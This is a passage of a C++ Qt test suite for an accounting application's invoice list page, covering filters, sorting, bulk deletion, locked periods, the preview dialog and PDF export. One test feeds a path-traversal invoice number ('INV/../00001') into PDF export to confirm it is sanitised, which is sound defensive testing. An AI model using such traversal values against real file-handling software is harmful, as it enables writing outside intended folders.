    const qint64 locked = book.add_invoice(QStringLiteral("INV-00006"), gbp, QStringLiteral("2024-12-01"),
                                           {{SalesBook::sales(), 1, 10.0}});
    const qint64 open = book.add_invoice(QStringLiteral("INV-00007"), gbp, QStringLiteral("2025-03-09"),
                                         {{SalesBook::sales(), 1, 10.0}});
    book.close_year(QStringLiteral("2024-12-31"));
    page->invoices_tab().selected_invoices = {locked, open};
    page->bulk_mark_as_sent();
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Locked period"),
                       QStringLiteral("The following draft invoice(s) have dates in a locked period (year-end closed) "
                                      "and cannot be marked as sent:\n\nINV-00006\n\n")));
    // This draft could have been marked on its own. It stays as it is because a bulk marking
    // covers the whole selection or nothing.
    EXPECT_EQ(book.invoice(open).value(QStringLiteral("status")).toString(), QStringLiteral("Draft"));
    EXPECT_EQ(page->invoices_tab().selected_invoices.size(), 2) << "the ticks stay";
}

// ---- The invoice list -------------------------------------------------------------------------

namespace {

// Reads the model and not the painted table, so a cell is found whether or not it is scrolled into
// view. A role without data gives an empty text.
QString cell(const InvoiceListModel& model, int row, int column, int role = Qt::DisplayRole)
{
    return model.data(model.index(row, column), role).toString();
}

// Clicks the centre of a cell of the invoice table, as a user does.
void click_cell(QTableView* table, int row, int column)
{
    // visualRect() answers in the coordinates of the viewport, so the click is sent to the
    // viewport and not to the table around it.
    QTest::mouseClick(table->viewport(), Qt::LeftButton, {}, table->visualRect(table->model()->index(row, column)).center());
}

}  // namespace

// Adds what the tests of the invoice list need beyond the base fixture: a bank account for
// receipts, a visible page so that clicks meet laid-out cells, and short helpers for pound
// invoices with a single line.
class InvoiceListPageTest : public SalesPageTest {
protected:
    InvoiceListPageTest()
    {
        // The page already exists at this point. The account is found all the same, because the
        // dialogs read the accounts when they open.
        bank = book.add_bank_account(QStringLiteral("Current"), SalesBook::current_account());
        page->resize(1200, 700);
        page->show();
    }

    // Writes the invoice row and its line but no journal, even for the status "Invoiced". Loading
    // the list posts what is missing, so a test that compares dumps has to load before it takes
    // the first one.
    qint64 invoice(const QString& number, double amount, const QString& status = QStringLiteral("Invoiced"),
                   const QString& date = QStringLiteral("2025-03-01"))
    {
        return book.add_invoice(number, gbp, date, {{SalesBook::sales(), 1, amount}}, QStringLiteral("GBP"), 1.0,
                                status);
    }

    // Shows the Invoices tab, which loads the list.
    InvoiceListModel& show_invoices()
    {
        drive(*page).tabs()->setCurrentIndex(1);
        // Loads even when the tab was already current, in which case switching to it changes
        // nothing. Tests keep the returned reference across later reloads and filters and read the
        // new rows through it.
        page->load_invoices();
        return *drive(page->invoices_tab()).invoice_model();
    }

    // Compares the plain number held by the model, since the cell may carry a currency as in
    // "INV-00002 (USD)". An invoice that is not listed gives -1.
    int row_of(const QString& number)
    {
        for (int row = 0; row < drive(page->invoices_tab()).invoice_model()->rowCount(); ++row) {
            if (drive(page->invoices_tab()).invoice_model()->invoice_at(row).number == number)
                return row;
        }
        return -1;
    }

    // Kept so that a test can find the account in a dialog's combo by id rather than by position.
    qint64 bank = 0;
};

TEST_F(InvoiceListPageTest, TheListShowsEachInvoiceWithItsBalanceStatusAndActions)
{
    // One invoice per state: a draft, a posted one in dollars that is still open, and one settled
    // by a receipt for its full amount.
    const qint64 draft = invoice(QStringLiteral("INV-00001"), 100.0, QStringLiteral("Draft"), "2025-01-05");
    book.add_invoice(QStringLiteral("INV-00002"), usd, QStringLiteral("2025-02-01"), {{SalesBook::sales(), 2, 600.0}},
                     QStringLiteral("USD"), 0.8, QStringLiteral("Invoiced"));
    const qint64 paid = invoice(QStringLiteral("INV-00003"), 100.0, QStringLiteral("Invoiced"), "2025-03-01");
    book.add_receipt(paid, QStringLiteral("RCP-00001"), QStringLiteral("2025-03-02"), 100.0);

    InvoiceListModel& model = show_invoices();
    ASSERT_EQ(model.rowCount(), 3);
    QStringList headers;
    for (int column = 0; column < model.columnCount(); ++column)
        headers << model.headerData(column, Qt::Horizontal).toString();
    EXPECT_EQ(headers, QStringList({"", "S/No", "Invoice #", "Customer", "Date", "Due Date", "Total", "Balance",
                                    "Status", "Actions"}));
    // The "Invoiced" dollar invoice without journal was posted by the load.
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00002")), 1);

    // The newest date comes first, so the March invoice is in row 0. The other rows are looked up
    // by number.
    EXPECT_EQ(cell(model, 0, InvoiceListModel::Number), QStringLiteral("INV-00003"));
    EXPECT_EQ(cell(model, 0, InvoiceListModel::Status), QStringLiteral("Paid"));
    EXPECT_EQ(cell(model, 0, InvoiceListModel::Balance), QStringLiteral("£0.00"));
    const int dollars = row_of(QStringLiteral("INV-00002"));
    // The currency is added to the number for a foreign invoice only, and 2 x 600 is shown with
    // that currency's symbol.
    EXPECT_EQ(cell(model, dollars, InvoiceListModel::Number), QStringLiteral("INV-00002 (USD)"));
    EXPECT_EQ(cell(model, dollars, InvoiceListModel::Customer), QStringLiteral("US1 - Yankee Traders"));
    EXPECT_EQ(cell(model, dollars, InvoiceListModel::Total), QStringLiteral("$1,200.00"));
    EXPECT_EQ(cell(model, dollars, InvoiceListModel::Date), QStringLiteral("01/02/2025"));
    EXPECT_EQ(model.data(model.index(dollars, InvoiceListModel::Balance), Qt::ForegroundRole).value<QColor>(),
              QColor(0xe7, 0x4c, 0x3c));

    const int unposted = row_of(QStringLiteral("INV-00001"));
    EXPECT_EQ(cell(model, unposted, InvoiceListModel::Status), QStringLiteral("Draft/Unposted"));
    // A draft's row is tinted apart from the Actions cell, which is left without a background of
    // its own.
    EXPECT_TRUE(model.data(model.index(unposted, InvoiceListModel::Customer), Qt::BackgroundRole).isValid());
    EXPECT_FALSE(model.data(model.index(unposted, InvoiceListModel::Actions), Qt::BackgroundRole).isValid());
    // Button 1 of the Actions cell is "Mark as Sent". It is offered on the draft and hidden on the
    // paid invoice in row 0.
    EXPECT_TRUE(ActionButtonsDelegate::is_visible(model.index(unposted, InvoiceListModel::Actions), 1));
    EXPECT_FALSE(ActionButtonsDelegate::is_visible(model.index(0, InvoiceListModel::Actions), 1));

    // "Mark as Sent" on the draft's row asks, then posts.
    ui.answer_yes();
    // The buttons are painted by the delegate and are no child widgets, so the delegate has to be
    // asked where they lie. Without the right delegate the test stops at the assertion below.
    auto* actions = qobject_cast<ActionButtonsDelegate*>(
        drive(page->invoices_tab()).invoices_table()->itemDelegateForColumn(InvoiceListModel::Actions));
    ASSERT_NE(actions, nullptr);
    // The delegate computes a button's place from the rectangle of its cell, so that is taken
    // first, in viewport coordinates like the click.
    const QRect cell_rect =
        drive(page->invoices_tab()).invoices_table()->visualRect(model.index(unposted, InvoiceListModel::Actions));
    QTest::mouseClick(drive(page->invoices_tab()).invoices_table()->viewport(), Qt::LeftButton, {},
                      actions->button_rect(cell_rect, 1).center());
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice INV-00001 marked as sent!")))
        << ui.transcript().toStdString();
    EXPECT_EQ(book.invoice(draft).value(QStringLiteral("status")).toString(), QStringLiteral("Invoiced"));
}

TEST_F(InvoiceListPageTest, ALargeBooksListIsReadOnAThreadAndShowsAsTheWindowReadsIt)
{
    invoice(QStringLiteral("INV-00001"), 100.0, QStringLiteral("Draft"), "2025-01-05");
    book.add_invoice(QStringLiteral("INV-00002"), usd, QStringLiteral("2025-02-01"), {{SalesBook::sales(), 2, 600.0}},
                     QStringLiteral("USD"), 0.8, QStringLiteral("Invoiced"));
    const qint64 paid = invoice(QStringLiteral("INV-00003"), 100.0, QStringLiteral("Invoiced"), "2025-03-01");
    book.add_receipt(paid, QStringLiteral("RCP-00001"), QStringLiteral("2025-03-02"), 100.0);

    // Turns the list into one text per row so that two lists can be compared whole. It starts
    // after the tick column and stops before the buttons, as neither holds text worth comparing.
    auto rows = [](const InvoiceListModel& model) {
        QStringList shown;
        for (int row = 0; row < model.rowCount(); ++row) {
            QStringList cells;
            for (int column = InvoiceListModel::SerialNo; column < InvoiceListModel::Actions; ++column)
                cells << cell(model, row, column);
            shown << cells.join(QLatin1Char('|'));
        }
        return shown;
    };
    InvoicesTab& tab = page->invoices_tab();
    // Switches the tab to its background reading without needing a book large enough to bring it
    // about.
    drive(tab).read_in_background();
    InvoiceListModel& model = show_invoices();
    // The load returns while the reading is still going on, so the rows may be examined only after
    // wait_for_list().
    EXPECT_TRUE(drive(tab).reading());
    drive(tab).wait_for_list();
    // The posting the list asks for is written once the list is read.
    EXPECT_EQ(book.journal_count(QStringLiteral("INV-00002")), 1);
    ASSERT_EQ(model.rowCount(), 3);
    EXPECT_EQ(cell(model, 0, InvoiceListModel::Status), QStringLiteral("Paid"));

    // A write while the list is read shows too: the list is read again when it missed it.
    page->load_invoices();
    // Written after the reading was started and before it is waited for. Whether or not the thread
    // had already passed this point, the finished list must contain the fourth invoice.
    invoice(QStringLiteral("INV-00004"), 50.0, QStringLiteral("Invoiced"), "2025-04-01");
    drive(tab).wait_for_list();
    ASSERT_EQ(model.rowCount(), 4);
    EXPECT_EQ(model.invoice_at(0).number, QStringLiteral("INV-00004"));

    // What the window reads itself is what the thread read.
    SalesLedgerPage other(book.shared(), nullptr);
    other.load_invoices();
    EXPECT_FALSE(drive(other.invoices_tab()).reading());
    EXPECT_EQ(rows(*drive(other.invoices_tab()).invoice_model()), rows(model));
}

TEST_F(InvoiceListPageTest, TicksDriveTheRunningTotalTheHeaderBoxAndTheBulkRow)
{
    // The amounts are 100, 200 and 300, hence the 600.00 expected once the three are ticked.
    for (int i = 1; i <= 3; ++i)
        invoice(QStringLiteral("INV-0000%1").arg(i), 100.0 * i);
    InvoiceListModel& model = show_invoices();
    ASSERT_NE(drive(page->invoices_tab()).select_all_checkbox(), nullptr);
    EXPECT_TRUE(drive(page->invoices_tab()).running_total_widget()->isHidden());

    // The box in the header is a real widget, so it is clicked directly, unlike the ticks in the
    // rows.
    QTest::mouseClick(drive(page->invoices_tab()).select_all_checkbox(), Qt::LeftButton);
    EXPECT_EQ(page->invoices_tab().selected_invoices.size(), 3);
    EXPECT_EQ(model.data(model.index(2, InvoiceListModel::Tick), Qt::CheckStateRole).toInt(), Qt::Checked);
    EXPECT_FALSE(drive(page->invoices_tab()).running_total_widget()->isHidden());
    EXPECT_TRUE(
        drive(page->invoices_tab())
            .running_total_label()
            ->text()
            .startsWith(QStringLiteral("Selected 3 invoice(s) | Total: £600.00 | Balance: £600.00 (converted to GBP)")))
        << drive(page->invoices_tab()).running_total_label()->text().toStdString();
    EXPECT_FALSE(drive(page->invoices_tab()).bulk_action_combo()->isHidden());

    // The first click on a row's tick takes it off, and the header box must follow because not
    // everything is ticked any more. The second click puts both back.
    click_cell(drive(page->invoices_tab()).invoices_table(), 0, InvoiceListModel::Tick);
    EXPECT_EQ(page->invoices_tab().selected_invoices.size(), 2);
    EXPECT_FALSE(drive(page->invoices_tab()).select_all_checkbox()->isChecked());
    EXPECT_TRUE(
        drive(page->invoices_tab()).running_total_label()->text().startsWith(QStringLiteral("Selected 2 invoice(s)")));
    click_cell(drive(page->invoices_tab()).invoices_table(), 0, InvoiceListModel::Tick);
    EXPECT_TRUE(drive(page->invoices_tab()).select_all_checkbox()->isChecked());

    // Typing a search unticks everything.
    QTest::keyClicks(drive(page->invoices_tab()).invoice_search_input(), QStringLiteral("INV"));
    // "INV" matches the three invoices, so no row has left the list: it is the search itself that
    // clears the ticks. With nothing ticked, the running total and the bulk actions disappear.
    EXPECT_TRUE(page->invoices_tab().selected_invoices.isEmpty());
    EXPECT_TRUE(drive(page->invoices_tab()).running_total_widget()->isHidden());
    EXPECT_TRUE(drive(page->invoices_tab()).bulk_action_combo()->isHidden());
    EXPECT_FALSE(drive(page->invoices_tab()).select_all_checkbox()->isChecked());
}

TEST_F(InvoiceListPageTest, TheFilterControlsNarrowTheListAndClearFiltersResetsThem)
{
    // Dates and amounts rise together, so either kind of filter removes the invoices from the low
    // end.
    invoice(QStringLiteral("INV-00001"), 50.0, QStringLiteral("Invoiced"), "2025-01-15");
    invoice(QStringLiteral("INV-00002"), 150.0, QStringLiteral("Invoiced"), "2025-02-15");
    invoice(QStringLiteral("INV-00003"), 250.0, QStringLiteral("Invoiced"), "2025-03-15");
    InvoiceListModel& model = show_invoices();

    QTest::keyClicks(drive(page->invoices_tab()).invoice_date_from(), QStringLiteral("01022025"));
    EXPECT_EQ(model.rowCount(), 3) << "dates wait for Enable Filters";
    // The start date typed earlier takes effect now. With the end date the range is 1 February to
    // 31 March, which leaves the invoices of 150 and 250.
    drive(page->invoices_tab()).enable_filters_checkbox()->setChecked(true);
    EXPECT_FALSE(drive(page->invoices_tab()).filter_options_widget()->isHidden());
    QTest::keyClicks(drive(page->invoices_tab()).invoice_date_to(), QStringLiteral("31032025"));
    EXPECT_EQ(model.rowCount(), 2);

    drive(page->invoices_tab()).invoice_total_checkbox()->setChecked(true);
    drive(page->invoices_tab())
        .invoice_total_operator()
        ->setCurrentIndex(drive(page->invoices_tab()).invoice_total_operator()->findText(QStringLiteral(">")));
    // The value is added to the date range and does not replace it: of the two invoices left, only
    // the one of 250 is above 200.
    retype(drive(page->invoices_tab()).invoice_total_value(), QStringLiteral("200"));
    ASSERT_EQ(model.rowCount(), 1);
    EXPECT_EQ(model.invoice_at(0).number, QStringLiteral("INV-00003"));

    QTest::keyClicks(drive(page->invoices_tab()).invoice_search_input(), QStringLiteral("nothing like it"));
    EXPECT_EQ(model.rowCount(), 0);
    // Clears the search, the dates and the total together. The operator's choice survives, but it
    // is disabled again because its box is no longer ticked.
    page->invoices_tab().clear_invoice_filters();
    EXPECT_EQ(model.rowCount(), 3);
    EXPECT_TRUE(drive(page->invoices_tab()).invoice_search_input()->text().isEmpty());
    EXPECT_FALSE(drive(page->invoices_tab()).invoice_total_checkbox()->isChecked());
    EXPECT_FALSE(drive(page->invoices_tab()).invoice_total_operator()->isEnabled());
    EXPECT_EQ(drive(page->invoices_tab()).invoice_total_value()->text(), QStringLiteral("£0.00"));
    EXPECT_EQ(drive(page->invoices_tab()).invoice_total_operator()->currentText(), QStringLiteral(">"))
        << "the operator is kept";

    drive(page->invoices_tab()).enable_filters_checkbox()->setChecked(false);
    EXPECT_TRUE(drive(page->invoices_tab()).filter_options_widget()->isHidden());
}

TEST_F(InvoiceListPageTest, SortingByAColumnKeepsTheTicksAndSNoClearsTheIndicator)
{
    // The totals are in another order than the dates, so sorting by total gives an order that the
    // default, newest first, does not.
    invoice(QStringLiteral("INV-00001"), 300.0, QStringLiteral("Invoiced"), "2025-01-15");
    invoice(QStringLiteral("INV-00002"), 100.0, QStringLiteral("Invoiced"), "2025-02-15");
    invoice(QStringLiteral("INV-00003"), 200.0, QStringLiteral("Invoiced"), "2025-03-15");
    InvoiceListModel& model = show_invoices();
    QHeaderView* header = drive(page->invoices_tab()).invoices_table()->horizontalHeader();

    drive(page->invoices_tab()).invoices_table()->sortByColumn(InvoiceListModel::Total, Qt::AscendingOrder);
    EXPECT_EQ(model.invoice_at(0).number, QStringLiteral("INV-00002"));
    EXPECT_EQ(model.invoice_at(2).number, QStringLiteral("INV-00001"));
    // The numbers are given in the default order: INV-00003 is 1 and INV-00002 is 2. Sorting moves
    // the rows with their numbers, so the smallest total shows "2" at the top.
    EXPECT_EQ(cell(model, 0, InvoiceListModel::SerialNo), QStringLiteral("2")) << "a row keeps its number";

    // Choosing the serial number means going back to the default order. The header then shows no
    // arrow, for which Qt uses section -1, and the newest invoice is first again.
    header->setSortIndicator(InvoiceListModel::SerialNo, Qt::AscendingOrder);
    EXPECT_EQ(header->sortIndicatorSection(), -1);
    EXPECT_EQ(model.invoice_at(0).number, QStringLiteral("INV-00003"));
}

TEST_F(InvoiceListPageTest, TheStatusNamesTheEstimateCutToFifteenCharactersAndSortsByIt)
{
    // The invoice that comes from an estimate has the earlier date, so by default it would stand
    // below the other one.
    const qint64 converted = invoice(QStringLiteral("INV-00001"), 100.0, QStringLiteral("Draft"), "2025-01-15");
    invoice(QStringLiteral("INV-00002"), 100.0, QStringLiteral("Draft"), "2025-02-15");
    const qint64 estimate = db().execute_return_id(
        QStringLiteral("INSERT INTO sales_estimates (estimate_number, customer_id, estimate_date, total, status) "
                       "VALUES ('EST-2025-SPRING-RESTOCK', ?, '2025-01-10', 100, 'Converted')"),
        {gbp});
    db().execute(QStringLiteral("UPDATE sales_invoices SET converted_from_estimate_id = ? WHERE id = ?"),
                 {estimate, converted});
    InvoiceListModel& model = show_invoices();
    const int row = row_of(QStringLiteral("INV-00001"));
    // "EST-2025-SPRING" is exactly 15 characters, and the rest of the number is replaced by three
    // dots.
    EXPECT_EQ(cell(model, row, InvoiceListModel::Status), QStringLiteral("Draft/Unposted ← EST-2025-SPRING..."));

    // The two statuses start alike, and the one followed by the estimate is the longer. In
    // descending order the longer text comes first, which lifts the older invoice above the newer.
    drive(page->invoices_tab()).invoices_table()->sortByColumn(InvoiceListModel::Status, Qt::DescendingOrder);
    EXPECT_EQ(model.invoice_at(0).number, QStringLiteral("INV-00001")) << "the estimate's name counts in the sort";
}

TEST_F(InvoiceListPageTest, BulkDeletionAsksThenDeletesTheTickedInvoices)
{
    const qint64 first = invoice(QStringLiteral("INV-00001"), 10.0);
    const qint64 second = invoice(QStringLiteral("INV-00002"), 20.0, QStringLiteral("Draft"));
    const qint64 kept = invoice(QStringLiteral("INV-00003"), 30.0);
    book.add_receipt(first, QStringLiteral("RCP-00001"), QStringLiteral("2025-03-02"), 5.0);
    show_invoices();

    // Called directly because the combo is hidden while nothing is ticked. The action has to check
    // the selection for itself.
    page->invoices_tab().on_bulk_action_selected(1);
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("No Selection"), QStringLiteral("Please select invoices first.")));

    ui.clear();
    // Goes through the handler of a tick rather than filling the set, so the bulk row reacts as it
    // would to the user.
    page->invoices_tab().on_invoice_checkbox_changed(first, Qt::Checked);
    page->invoices_tab().on_invoice_checkbox_changed(second, Qt::Checked);
    ui.answer_no();
    drive(page->invoices_tab()).bulk_action_combo()->setCurrentIndex(1);
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    // The receipt was entered without a bank transaction, and the question says so. The draft has
    // nothing that goes with it and is not listed, though it is counted.
    EXPECT_EQ(ui.calls_of(Kind::Question).first().text,
              QStringLiteral("Are you sure you want to delete 2 selected invoice(s)?\n\n"
                             "These go with them, with their journals:\n"
                             "• INV-00001: receipt RCP-00001 of £5.00 (no bank line)\n\n"
                             "This action cannot be undone."));
    EXPECT_EQ(ui.calls_of(Kind::Question).first().default_answer, UserInteraction::Answer::No);
    EXPECT_EQ(book.count(QStringLiteral("sales_invoices")), 3);
    // After a No the combo is back on its first entry, without which the second round could not
    // choose the deletion again.
    EXPECT_EQ(drive(page->invoices_tab()).bulk_action_combo()->currentIndex(), 0);

    ui.clear();
    ui.answer_yes();
    drive(page->invoices_tab()).bulk_action_combo()->setCurrentIndex(1);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("2 invoice(s) deleted successfully!")));
    EXPECT_TRUE(book.invoice(first).isEmpty());
    EXPECT_TRUE(book.invoice(second).isEmpty());
    // The receipt has gone with its invoice, as the question announced.
    EXPECT_EQ(book.count(QStringLiteral("sales_receipts")), 0);
    ASSERT_EQ(drive(page->invoices_tab()).invoice_model()->rowCount(), 1);
    EXPECT_EQ(drive(page->invoices_tab()).invoice_model()->invoice_at(0).id, kept);
    EXPECT_TRUE(page->invoices_tab().selected_invoices.isEmpty());
}

TEST_F(InvoiceListPageTest, ALockedInvoiceStopsTheBulkDeletionBeforeAnythingGoes)
{
    const qint64 old = invoice(QStringLiteral("INV-00001"), 10.0, QStringLiteral("Invoiced"), "2024-12-01");
    const qint64 open = invoice(QStringLiteral("INV-00002"), 20.0);
    book.close_year(QStringLiteral("2024-12-31"));
    // The list is loaded before the dump is taken because a load can post journals for "Invoiced"
    // rows, and that must not look like a change made by the deletion.
    show_invoices();
    page->invoices_tab().selected_invoices = {old, open};
    const QString before = testing_support::dump_database(db());
    page->bulk_delete_invoices();
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Period Locked")));
    // The locked invoice is noticed before the user is asked, and the open one next to it is kept
    // as well.
    EXPECT_TRUE(ui.calls_of(Kind::Question).isEmpty());
    EXPECT_EQ(testing_support::dump_database(db()), before);
}

TEST_F(InvoiceListPageTest, DeletingFromThePreviewClosesItOnlyWhenDeleted)
{
    const qint64 id = invoice(QStringLiteral("INV-00001"), 10.0, QStringLiteral("Draft"));
    // A bare dialog is enough to stand for the preview, since the deletion only has to close the
    // dialog it is given.
    QDialog preview;
    preview.show();

    ui.answer_no();
    page->delete_invoice_from_preview(id, &preview);
    // With no receipt and no credit note on the invoice, the question is the plain sentence
    // without a list.
    EXPECT_EQ(ui.calls_of(Kind::Question).first().text, QStringLiteral("Are you sure you want to delete this invoice?"));
    EXPECT_TRUE(preview.isVisible());
    EXPECT_FALSE(book.invoice(id).isEmpty());

    // The same invoice again, now with a Yes: the preview closes because the invoice it shows no
    // longer exists.
    ui.answer_yes();
    page->delete_invoice_from_preview(id, &preview);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice deleted!")));
    EXPECT_FALSE(preview.isVisible());
    EXPECT_TRUE(book.invoice(id).isEmpty());
}

// The question names each receipt with its amount and bank account, and each credit note.
TEST_F(InvoiceListPageTest, TheDeletionQuestionNamesWhatGoesWithTheInvoice)
{
    const qint64 id = invoice(QStringLiteral("INV-00001"), 1000.0);
    // Hides the fixture's account of the same name. The account has its own title so that the
    // question can be seen to name the account the receipt went to.
    const qint64 bank = book.add_bank_account(QStringLiteral("Main Account"), SalesBook::current_account());
    // Unlike add_receipt(), this also creates the bank transaction, and the question then names
    // the bank line instead of saying there is none.
    book.add_bank_receipt(id, QStringLiteral("RCP-00001"), QStringLiteral("2025-03-02"), 800.0, bank);
    book.add_credit_note(id, QStringLiteral("CN-00001"), QStringLiteral("2025-03-03"), 50.0);
    const QString before = testing_support::dump_database(db());

    ui.answer_no();
    // The preview is optional: null means there is no dialog to close afterwards.
    page->delete_invoice_from_preview(id, nullptr);
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    EXPECT_EQ(ui.calls_of(Kind::Question).first().text,
              QStringLiteral("Are you sure you want to delete this invoice?\n\n"
                             "These go with it, with their journals:\n"
                             "• receipt RCP-00001 of £800.00, with its bank line in Main Account\n"
                             "• credit note CN-00001 of £50.00"));
    EXPECT_EQ(ui.calls_of(Kind::Question).first().default_answer, UserInteraction::Answer::No);
    EXPECT_EQ(testing_support::dump_database(db()), before);
}

TEST_F(InvoiceListPageTest, ThePreviewOffersTheButtonsOfTheInvoicesStateAndItsLog)
{
    const qint64 draft = invoice(QStringLiteral("INV-00001"), 10.0, QStringLiteral("Draft"));
    const qint64 sent = invoice(QStringLiteral("INV-00002"), 20.0);
    // Posted here because the list is not loaded in this test, and it is the loading that would
    // otherwise supply the journal.
    sales::write_invoice_journal(db(), sent, 1.0);
    // Three entries for the sent invoice and none for the draft, so the same preview is seen with
    // a log and without one.
    for (int i = 0; i < 3; ++i)
        log_document_activity(db(), QStringLiteral("invoice"), sent, QStringLiteral("Invoice Updated"),
                              QStringLiteral("Step %1").arg(i), QStringLiteral("clerk"));
    // Gathers the action buttons by their text. The button that opens the log has an object name
    // and is skipped, so the list can be compared as it stands.
    const auto labels = [](QDialog& dialog) {
        QStringList texts;
        for (QPushButton* button : dialog.findChildren<QPushButton*>())
            if (button->objectName().isEmpty())
                texts.append(button->text());
        return texts;
    };
    QStringList draft_buttons;
    when_dialog_opens<QDialog>([&](QDialog& dialog) {
        draft_buttons = labels(dialog);
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Invoice Preview - INV-00001"));
        // An invoice without entries gets no log section at all, not an empty one.
        EXPECT_EQ(dialog.findChild<QPushButton*>(QStringLiteral("activity_toggle")), nullptr);
    });
    page->preview_invoice_by_id(draft);
    EXPECT_EQ(draft_buttons, QStringList({QStringLiteral("💰 Record Payment"), QStringLiteral("✅ Mark as Sent"),
                                          QStringLiteral("✏️ Modify"), QStringLiteral("📋 Copy"),
                                          QStringLiteral("🧾 Credit Note"), QStringLiteral("🗑️ Delete"),
                                          QStringLiteral("📄 PDF"), QStringLiteral("📧 Email"), QStringLiteral("Close")}));

    QStringList sent_buttons;
    when_dialog_opens<QDialog>([&](QDialog& dialog) {
        sent_buttons = labels(dialog);
        auto* toggle = dialog.findChild<QPushButton*>(QStringLiteral("activity_toggle"));
        auto* table = dialog.findChild<QTableWidget*>(QStringLiteral("activity_table"));
        ASSERT_NE(toggle, nullptr);
        ASSERT_NE(table, nullptr);
        EXPECT_EQ(toggle->text(), QStringLiteral("📋 Activity Log (3 entries) ▶"));
        // The log starts folded. The table exists but stays invisible until the toggle is clicked,
        // and the arrow in the button's text turns with it.
        EXPECT_FALSE(table->isVisible());
        QTest::mouseClick(toggle, Qt::LeftButton);
        EXPECT_TRUE(table->isVisible());
        EXPECT_EQ(toggle->text(), QStringLiteral("📋 Activity Log (3 entries) ▼"));
        EXPECT_EQ(table->item(0, 3)->text(), QStringLiteral("clerk"));
        QTest::mouseClick(toggle, Qt::LeftButton);
        EXPECT_FALSE(table->isVisible());
    });
    page->preview_invoice_by_id(sent);
    // The sent invoice is posted, so it can be neither deleted nor marked as sent from here, while
    // a payment can still be recorded.
    EXPECT_FALSE(sent_buttons.contains(QStringLiteral("🗑️ Delete")));
    EXPECT_FALSE(sent_buttons.contains(QStringLiteral("✅ Mark as Sent")));
    EXPECT_TRUE(sent_buttons.contains(QStringLiteral("💰 Record Payment")));

    // An id beyond the last invoice created: the preview answers with a message and opens nothing.
    page->preview_invoice_by_id(sent + 100);
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Error"), QStringLiteral("Invoice not found.")));
}

TEST_F(InvoiceListPageTest, ThePreviewsPdfButtonSavesWhereTheUserChoosesAndPdfSuffixIsAddedOnlyWhenMissing)
{
    const qint64 id = invoice(QStringLiteral("INV-00001"), 120.0);
    QTemporaryDir dir;
    // Pairs the name the user picks with the file expected on disk. "march" gets its suffix, while
    // "MARCH.PDF" is recognised despite the capitals and does not become "MARCH.PDF.pdf".
    const struct {
        QString chosen;
        QString written;
    } cases[] = {{dir.filePath(QStringLiteral("march")), dir.filePath(QStringLiteral("march.pdf"))},
                 {dir.filePath(QStringLiteral("MARCH.PDF")), dir.filePath(QStringLiteral("MARCH.PDF"))}};
    for (const auto& c : cases) {
        ui.clear();
        // Queued before the preview opens, because the save dialog comes up while the handler is
        // clicking the button.
        ui.choose_save_path(c.chosen);
        when_dialog_opens<QDialog>([&](QDialog& dialog) {
            for (QPushButton* button : dialog.findChildren<QPushButton*>())
                if (button->text() == QStringLiteral("📄 PDF"))
                    QTest::mouseClick(button, Qt::LeftButton);
            EXPECT_TRUE(dialog.isVisible()) << "the preview stays open";
            dialog.reject();
        });
        page->preview_invoice_by_id(id);
        ASSERT_EQ(ui.calls_of(Kind::SavePath).size(), 1);
        EXPECT_EQ(ui.calls_of(Kind::SavePath).first().title, QStringLiteral("Export Invoice to PDF"));
        // The proposed name is built from the invoice number.
        EXPECT_EQ(ui.calls_of(Kind::SavePath).first().start_path, QStringLiteral("Invoice_INV-00001.pdf"));
        EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice PDF saved:\n") + c.written))
            << ui.transcript().toStdString();
        // Reading the text back shows that a readable document was written, not just a file of the
        // right name.
        EXPECT_TRUE(testing_support::pdf_text(c.written).contains(QStringLiteral("BALANCE OUTSTANDING:")));
    }

    ui.clear();
    ui.cancel_save_dialog();
    const Record record = book.invoice(id);
    // Cancelling is no error: the export returns no path and shows no message.
    EXPECT_FALSE(page->export_invoice_pdf(record, {}, QStringLiteral("Co")).has_value());
    EXPECT_TRUE(ui.messages().isEmpty());
}

TEST_F(InvoiceListPageTest, APdfToAttachGoesIntoAPrivateFolderUnderASafeNameWithoutAMessage)
{
    // A number with slashes and dots would lead to another folder if it were used as a file name
    // unchanged.
    const qint64 id = invoice(QStringLiteral("INV/../00001"), 50.0);
    // The last argument asks for a file to attach: no save dialog, no message, and the path is the
    // result.
    const std::optional<QString> path = page->export_invoice_pdf(book.invoice(id), {}, QStringLiteral("Co"), true);
    ASSERT_TRUE(path.has_value());
    const QFileInfo file(*path);
    // The slashes are dropped and the dots stay. Without a separator the name cannot leave its
    // folder.
    EXPECT_EQ(file.fileName(), QStringLiteral("Invoice_INV..00001.pdf"));
    EXPECT_TRUE(file.isFile());
    // Masks out the reading rights of the group and of others, and neither may be set. The check
    // is on the folder, which covers whatever is put into it.
    EXPECT_EQ(QFileInfo(file.absolutePath()).permissions() & (QFile::ReadOther | QFile::ReadGroup), 0)
        << "the folder is the user's alone";
    EXPECT_TRUE(ui.messages().isEmpty());

    // The next one replaces the folder, which goes with the old file.
    const std::optional<QString> next = page->export_invoice_pdf(book.invoice(id), {}, QStringLiteral("Co"), true);
    ASSERT_TRUE(next.has_value());
    // A path handed out stays good only until the next such export, because that one removes the
    // earlier folder. A caller has to be done with the file by then.
    EXPECT_FALSE(QFileInfo::exists(file.absolutePath()));
    EXPECT_TRUE(QFileInfo(*next).isFile());
}

TEST_F(InvoiceListPageTest, PrintingSendsTheDocumentToThePrinterAndCancellingSaysNothing)
{
    // Printing writes PDF files through this provider for the length of the test, so the printed
    // text can be read back.
    testing_support::PdfPrinterProvider printers;
    const qint64 id = invoice(QStringLiteral("INV-00001"), 75.0);
    // The query has no condition on the invoice because the book holds just this one.
    page->print_invoice(book.invoice(id), book.db().query(QStringLiteral("SELECT * FROM sales_invoice_lines")),
                        QStringLiteral("Albion Co"));
